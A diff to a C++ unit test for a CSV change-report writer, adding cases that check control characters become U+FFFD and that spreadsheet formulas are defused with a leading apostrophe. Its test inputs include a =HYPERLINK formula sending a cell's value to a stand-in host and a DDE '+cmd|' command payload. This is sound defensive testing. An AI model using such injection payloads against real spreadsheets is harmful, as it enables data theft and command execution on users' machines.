@@ -4,6 +4,7 @@
 
 #include <QDir>
 #include <QFile>
+#include <QRegularExpression>
 #include <QTemporaryDir>
 #include <gtest/gtest.h>
 
@@ -24,7 +25,22 @@ TEST(ChangeReport, ReportsRoundTripEveryValueAsRfc4180)
         {"plain", "UN3082", "UN1993", "U4CDMSDOT,P1,CDDOTTXT,UN3082,UN1993,changed,\r\n"},
         {"comma", "A, B", "A", "U4CDMSDOT,P1,CDDOTTXT,\"A, B\",A,changed,\r\n"},
         {"quote", "2.5\" NOZZLE", "", "U4CDMSDOT,P1,CDDOTTXT,\"2.5\"\" NOZZLE\",,changed,\r\n"},
-        {"line break", "A\r\nB", "A B", "U4CDMSDOT,P1,CDDOTTXT,\"A\r\nB\",A B,changed,\r\n"},
+        // No control character reaches a report (a terminal obeys ESC; a
+        // line break would make a line of its own): each shows as U+FFFD.
+        {"line break", "A\r\nB", "A B",
+         "U4CDMSDOT,P1,CDDOTTXT,A\xEF\xBF\xBD\xEF\xBF\xBD"
+         "B,A B,changed,\r\n"},
+        {"escape", "A\x1b[2JB", "C\tD",
+         "U4CDMSDOT,P1,CDDOTTXT,A\xEF\xBF\xBD[2JB,C\tD,changed,\r\n"},
+        // What a spreadsheet would run is written with an apostrophe first,
+        // read back without it.
+        {"formula", "=HYPERLINK(\"http://x.example/?\"&A2,\"x\")", "+cmd|' /C calc'!A0",
+         "U4CDMSDOT,P1,CDDOTTXT,\"'=HYPERLINK(\"\"http://x.example/?\"\"&A2,\"\"x\"\")\","
+         "'+cmd|' /C calc'!A0,changed,\r\n"},
+        {"formula-like", "@SUM(1,2)", "-1+2",
+         "U4CDMSDOT,P1,CDDOTTXT,\"'@SUM(1,2)\",'-1+2,changed,\r\n"},
+        {"an apostrophe of its own", "'=A1", "'plain",
+         "U4CDMSDOT,P1,CDDOTTXT,''=A1,'plain,changed,\r\n"},
         {"non-ASCII", "Bio Grün", "Bio Grüne €",
          "U4CDMSDOT,P1,CDDOTTXT,Bio Grün,Bio Grüne €,changed,\r\n"},
         {"non-ASCII quoted", "Grün, 5\" Düse", "",
@@ -45,7 +61,7 @@ TEST(ChangeReport, ReportsRoundTripEveryValueAsRfc4180)
         {"comma, then a quote", "UN1993, FLAMMABLE LIQUIDS \"ACETONE\", 3",
          "UN1993, FLAMMABLE LIQUIDS, 3\nPG II",
          "U4CDMSDOT,P1,CDDOTTXT,\"UN1993, FLAMMABLE LIQUIDS \"\"ACETONE\"\", 3\","
-         "\"UN1993, FLAMMABLE LIQUIDS, 3\nPG II\",changed,\r\n"},
+         "\"UN1993, FLAMMABLE LIQUIDS, 3\xEF\xBF\xBDPG II\",changed,\r\n"},
         {"comma, then non-ASCII", "UN3082, UMWELTGEFÄHRDENDER STOFF, 9", "",
          "U4CDMSDOT,P1,CDDOTTXT,\"UN3082, UMWELTGEFÄHRDENDER STOFF, 9\",,changed,\r\n"},
     };
@@ -54,7 +70,9 @@ TEST(ChangeReport, ReportsRoundTripEveryValueAsRfc4180)
         ChangeReport log;
         log.recordChanged(u"U4CDMSDOT", u"P1   ", u"CDDOTTXT", c.oldValue, c.newValue);
         ASSERT_EQ(log.changedRows(), 1) << c.name;
-        EXPECT_EQ(log.csv(), "table,key,column,old,new,kind,cut\r\n" + c.line) << c.name;
+        // UTF-8 with its mark, so that Excel reads "Métrix" as such.
+        EXPECT_EQ(log.csv(), "\xEF\xBB\xBFtable,key,column,old,new,kind,cut\r\n" + c.line)
+            << c.name;
 
         QString error;
         ASSERT_TRUE(log.write(dir.filePath("changes"), "r.csv", &error)) << error.toStdString();
@@ -65,6 +83,9 @@ TEST(ChangeReport, ReportsRoundTripEveryValueAsRfc4180)
         EXPECT_EQ(back[0].key, "P1") << c.name;
         EXPECT_EQ(back[0].oldValue, log.changes()[0].oldValue) << c.name;
         EXPECT_EQ(back[0].newValue, log.changes()[0].newValue) << c.name;
+        // Shown as stored (but for control characters).
+        if (!c.oldValue.contains(QRegularExpression("[\\x00-\\x08\\x0a-\\x1f]")))
+            EXPECT_EQ(back[0].oldValue, c.oldValue.trimmed()) << c.name;
     }
 }
 
